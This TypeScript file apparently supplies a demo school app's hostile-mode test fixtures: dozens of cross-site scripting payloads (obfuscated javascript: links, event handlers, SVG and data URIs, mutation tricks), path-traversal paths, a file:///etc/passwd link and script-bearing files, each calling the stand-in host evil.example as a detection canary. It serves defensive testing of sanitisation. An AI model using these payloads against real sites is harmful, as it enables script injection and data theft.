/**
 * Hostile markup, link targets and file paths that the demo school serves in its "hostile" mode
 * through every field that the app shows as markup or follows as a link.
 *
 * Every payload that manages to run sets `window.__pwned` to its name, opens an alert and calls
 * a foreign host, so a browser test sees any of them that runs by three independent signs.
 * Nothing in here is ever served in the normal mode.
 */
import type { ServedFile } from './served-file';

/** The global that a payload sets when it runs. */
export const CANARY = '__pwned';
/** A host that payloads try to reach; nothing of the demo lives there. */
export const FOREIGN_HOST = 'evil.example';
export const FOREIGN_ORIGIN = `http://${FOREIGN_HOST}`;

export interface HostilePayload {
  /** Short name; it is also what the canary is set to when the payload runs. */
  name: string;
  markup: string;
}

/** Script text that marks the run: canary, dialog, foreign request (single quotes only). */
function run(name: string): string {
  return `window.${CANARY}='${name}';alert('${name}');new Image().src='${FOREIGN_ORIGIN}/ran?${name}'`;
}

/** The same script without quotes or blanks, for unquoted attribute values. */
function bare(name: string): string {
  return `window.${CANARY}=${JSON.stringify(name).replace(/"/g, '`')};alert(1)`;
}

const base64 = (text: string) => Buffer.from(text, 'utf8').toString('base64');

const SCRIPT_DOCUMENT = (name: string) => `<script>parent.${CANARY}='${name}';alert('${name}')</script>`;
const SVG_DOCUMENT = (name: string) =>
  `<svg xmlns="http://www.w3.org/2000/svg" onload="${run(name)}"><script>${run(name)}</script></svg>`;

/** Markup for fields shown as HTML: script, event handlers, active links, SVG, CSS, mutation tricks. */
export const HOSTILE_MARKUP: readonly HostilePayload[] = [
  { name: 'script', markup: `<script>${run('script')}</script>` },
  { name: 'script-src', markup: `<script src="${FOREIGN_ORIGIN}/x.js"></script>` },
  { name: 'script-upper', markup: `<SCRIPT>${run('script-upper')}</SCRIPT>` },
  { name: 'img-onerror', markup: `<img src="x" onerror="${run('img-onerror')}">` },
  { name: 'img-unquoted', markup: `<img src=x onerror=${bare('img-unquoted')}>` },
  { name: 'img-unclosed', markup: `<img src=x onerror="${run('img-unclosed')}"` },
  { name: 'img-foreign', markup: `<img src="${FOREIGN_ORIGIN}/pixel.png" alt="pixel">` },
  {
    name: 'img-srcset',
    markup: `<img srcset="${FOREIGN_ORIGIN}/a.png 1x, javascript:${run('img-srcset')} 2x">`,
  },
  {
    name: 'img-svg-data',
    markup: `<img src="data:image/svg+xml;base64,${base64(SVG_DOCUMENT('img-svg-data'))}">`,
  },
  { name: 'onclick', markup: `<a href="https://example.com/" onclick="${run('onclick')}">example</a>` },
  {
    name: 'onmouseover',
    markup: `<p onmouseover="${run('onmouseover')}" onfocus="${run('onfocus')}">hover</p>`,
  },
  { name: 'a-javascript', markup: `<a href="javascript:${run('a-javascript')}">tap me</a>` },
  { name: 'a-javascript-case', markup: `<a href=" JaVaScRiPt:${run('a-javascript-case')}">tap me</a>` },
  {
    name: 'a-javascript-entity',
    markup: `<a href="&#106;avascript&colon;${run('a-javascript-entity')}">tap</a>`,
  },
  { name: 'a-javascript-tab', markup: `<a href="java&#9;script:${run('a-javascript-tab')}">tap</a>` },
  {
    name: 'a-javascript-newline',
    markup: `<a href="jav&#x0A;ascript:${run('a-javascript-newline')}">tap</a>`,
  },
  { name: 'a-data', markup: `<a href="data:text/html;base64,${base64(SCRIPT_DOCUMENT('a-data'))}">data</a>` },
  { name: 'a-vbscript', markup: '<a href="vbscript:msgbox(1)">vb</a>' },
  { name: 'a-file', markup: '<a href="file:///etc/passwd">file</a>' },
  { name: 'a-target-top', markup: `<a href="javascript:${run('a-target-top')}" target="_top">top</a>` },
  {
    name: 'area',
    markup: `<map name="m"><area shape="rect" coords="0,0,80,80" href="javascript:${run('area')}"></map>`,
  },
  {
    name: 'form',
    markup: `<form action="javascript:${run('form')}"><button formaction="javascript:${run('formaction')}">send</button><input type="image" src="x" onerror="${run('input-image')}"></form>`,
  },
  { name: 'input-autofocus', markup: `<input autofocus onfocus="${run('input-autofocus')}">` },
  {
    name: 'details-toggle',
    markup: `<details open ontoggle="${run('details-toggle')}"><summary>more</summary></details>`,
  },
  { name: 'body-onload', markup: `<body onload="${run('body-onload')}">` },
  { name: 'video-source', markup: `<video><source onerror="${run('video-source')}"></video>` },
  { name: 'audio', markup: `<audio src="x" onerror="${run('audio')}"></audio>` },
  { name: 'marquee', markup: `<marquee onstart="${run('marquee')}">news</marquee>` },
  { name: 'iframe-javascript', markup: `<iframe src="javascript:${run('iframe-javascript')}"></iframe>` },
  {
    name: 'iframe-srcdoc',
    markup: `<iframe srcdoc="&lt;script&gt;parent.${CANARY}='iframe-srcdoc'&lt;/script&gt;"></iframe>`,
  },
  {
    name: 'iframe-data',
    markup: `<iframe src="data:text/html;base64,${base64(SCRIPT_DOCUMENT('iframe-data'))}"></iframe>`,
  },
  { name: 'object', markup: `<object data="javascript:${run('object')}"></object>` },
  { name: 'embed', markup: `<embed src="data:image/svg+xml;base64,${base64(SVG_DOCUMENT('embed'))}">` },
  { name: 'svg-onload', markup: `<svg onload="${run('svg-onload')}"><circle r="4"></circle></svg>` },
  { name: 'svg-script', markup: `<svg><script>${run('svg-script')}</script></svg>` },
  {
    name: 'svg-animate',
    markup: `<svg><animate onbegin="${run('svg-animate')}" attributeName="x" dur="1s"></animate></svg>`,
  },
  {
    name: 'svg-set-href',
    markup: `<svg><a><set attributeName="href" to="javascript:${run('svg-set-href')}"></set><text y="20">tap</text></a></svg>`,
  },
  {
    name: 'svg-xlink',
    markup: `<svg><a xlink:href="javascript:${run('svg-xlink')}"><text y="20">tap</text></a></svg>`,
  },
  {
    name: 'svg-foreign-object',
    markup: `<svg><foreignObject><img src="x" onerror="${run('svg-foreign-object')}"></foreignObject></svg>`,
  },
  { name: 'svg-use', markup: `<svg><use href="${FOREIGN_ORIGIN}/sprite.svg#icon"></use></svg>` },
  { name: 'css-expression', markup: `<div style="width: expression(${run('css-expression')})">css</div>` },
  {
    name: 'css-url-javascript',
    markup: `<div style="background-image: url('javascript:${run('css-url')}')">css</div>`,
  },
  { name: 'css-url-foreign', markup: `<div style="background: url(${FOREIGN_ORIGIN}/bg.png)">css</div>` },
  {
    name: 'css-behavior',
    markup: `<div style="behavior: url(${FOREIGN_ORIGIN}/x.htc); -moz-binding: url(${FOREIGN_ORIGIN}/x.xml#b)">css</div>`,
  },
  {
    name: 'style-element',
    markup: `<style>@import url("${FOREIGN_ORIGIN}/x.css"); body { background: url(${FOREIGN_ORIGIN}/bg.png) }</style>`,
  },
  { name: 'link-stylesheet', markup: `<link rel="stylesheet" href="${FOREIGN_ORIGIN}/x.css">` },
  { name: 'link-import', markup: `<link rel="import" href="${FOREIGN_ORIGIN}/x.html">` },
  {
    name: 'meta-refresh',
    markup: `<meta http-equiv="refresh" content="0;url=javascript:${run('meta-refresh')}">`,
  },
  { name: 'base', markup: `<base href="${FOREIGN_ORIGIN}/">` },
  { name: 'template', markup: `<template><img src="x" onerror="${run('template')}"></template>` },
  {
    name: 'noscript-mutation',
    markup: `<noscript><p title="</noscript><img src=x onerror=${bare('noscript-mutation')}>"></p></noscript>`,
  },
  {
    name: 'math-mutation',
    markup: `<math><mtext><table><mglyph><style><img src=x onerror="${run('math-mutation')}"></style></mglyph></table></mtext></math>`,
  },
  {
    name: 'svg-style-mutation',
    markup: `<svg></p><style><a id="</style><img src=1 onerror=${bare('svg-style-mutation')}>"></a></style></svg>`,
  },
  { name: 'comment-break', markup: `<!--<img src="--><img src=x onerror="${run('comment-break')}">-->` },
  { name: 'cdata', markup: `<![CDATA[><img src=x onerror="${run('cdata')}">]]>` },
  { name: 'attribute-break', markup: `"><img src=x onerror="${run('attribute-break')}">` },
  { name: 'angular-template', markup: `{{constructor.constructor("${run('angular-template')}")()}}` },
  { name: 'custom-element', markup: `<ion-button href="javascript:${run('ion-button')}">ionic</ion-button>` },
  { name: 'ion-item', markup: `<ion-item href="javascript:${run('ion-item')}" button>item</ion-item>` },
];

/**
 * One script split over two fields shown one after the other: neither half is harmful alone,
 * so joining the fields' texts before rendering would be.
 */
export const SPLIT_MARKUP = [`<img src="x" onerror="${run('split')}`, `"><b>joined</b>`] as const;

/** Link targets for fields the app shows as a link (phone, e-mail, payment link). */
export const HOSTILE_LINKS: readonly string[] = [
  `javascript:${run('link-javascript')}`,
  ` javascript:${run('link-space')}`,
  `JaVaScRiPt:${run('link-case')}`,
  `java\tscript:${run('link-tab')}`,
  `\u0000javascript:${run('link-nul')}`,
  `javascript&colon;${run('link-entity')}`,
  `data:text/html;base64,${base64(SCRIPT_DOCUMENT('link-data'))}`,
  'vbscript:msgbox(1)',
  'file:///etc/passwd',
  'intent://scan/#Intent;scheme=javascript;end',
  `blob:${FOREIGN_ORIGIN}/5d1a`,
  `tel:+4930"><img src=x onerror="${run('link-tel-break')}">`,
  `mailto:a@example.com?body="><script>${run('link-mail-break')}</script>`,
  `https://pay.example/"onmouseover="${run('link-https-break')}`,
];

/** API paths for images, documents and attachments (the app puts them after its API base). */
export const HOSTILE_PATHS: readonly string[] = [
  '/image/hostile.svg',
  '/image/hostile.html',
  `//${FOREIGN_HOST}/pixel.png`,
  `${FOREIGN_ORIGIN}/pixel.png`,
  `@${FOREIGN_HOST}/pixel.png`,
  `javascript:${run('path-javascript')}`,
  `data:image/svg+xml;base64,${base64(SVG_DOCUMENT('path-data'))}`,
  '/image/..%2F..%2Fserver.ts',
  '/../../../../__demo/last-access-code?email=student@example.com',
];

/** Icon names from the server: only plain names may turn into an icon request. */
export const HOSTILE_ICONS: readonly string[] = [
  `${FOREIGN_ORIGIN}/icon.svg`,
  `data:image/svg+xml;base64,${base64(SVG_DOCUMENT('icon'))}`,
  '../../../evil',
];

/** Texts that a field shows as text (message texts, titles): markup must stay visible text. */
export const HOSTILE_TEXTS: readonly string[] = [
  `<b>not bold</b> <img src=x onerror="${run('text-img')}">`,
  `${FOREIGN_ORIGIN}/"><script>${run('linkify-quote')}</script>`,
  `javascript:${run('linkify-javascript')} and <a href="javascript:${run('linkify-a')}">tap</a>`,
  `https://example.com/?q=<script>${run('linkify-query')}</script>`,
  `https://example.com/"onmouseover="${run('linkify-attr')}"x=" and HTTPS://EXAMPLE.COM/ok`,
  `data:text/html;base64,${base64(SCRIPT_DOCUMENT('linkify-data'))} ftp://files.example.com/a.txt`,
  `https://example.com/&lt;img src=x onerror=${bare('linkify-entity')}&gt;`,
  `https://example.com/${'a'.repeat(2000)}?${'&'.repeat(500)}`,
];

/** The whole markup corpus as one text, each payload after a visible marker. */
export function hostileMarkup(payloads: readonly HostilePayload[] = HOSTILE_MARKUP): string {
  return payloads.map((p) => `<p>[${p.name}]</p>${p.markup}`).join('\n');
}

/** The markup corpus in `parts` texts of about equal size (for lists of short fields). */
export function hostileMarkupParts(parts: number): string[] {
  const size = Math.ceil(HOSTILE_MARKUP.length / parts);
  const out: string[] = [];
  for (let i = 0; i < HOSTILE_MARKUP.length; i += size)
    out.push(hostileMarkup(HOSTILE_MARKUP.slice(i, i + size)));
  return out;
}

/** The `index`-th entry of a list, cycling. */
export function pick<T>(list: readonly T[], index: number): T {
  return list[((index % list.length) + list.length) % list.length];
}

const HOSTILE_FILES: Record<string, ServedFile> = {
  // A picture that carries script: shown through an image element it must stay inert.
  'hostile.svg': { data: Buffer.from(SVG_DOCUMENT('svg-file'), 'utf8'), type: 'image/svg+xml' },
  // Markup served where a picture is expected.
  'hostile.html': {
    data: Buffer.from(`<!doctype html><p>${SCRIPT_DOCUMENT('html-file')}</p>`, 'utf8'),
    type: 'text/html',
  },
};

/** The hostile files served under "/image/" in hostile mode; null for every other name. */
export function hostileFile(name: string): ServedFile | null {
  return Object.hasOwn(HOSTILE_FILES, name) ? HOSTILE_FILES[name] : null;
}
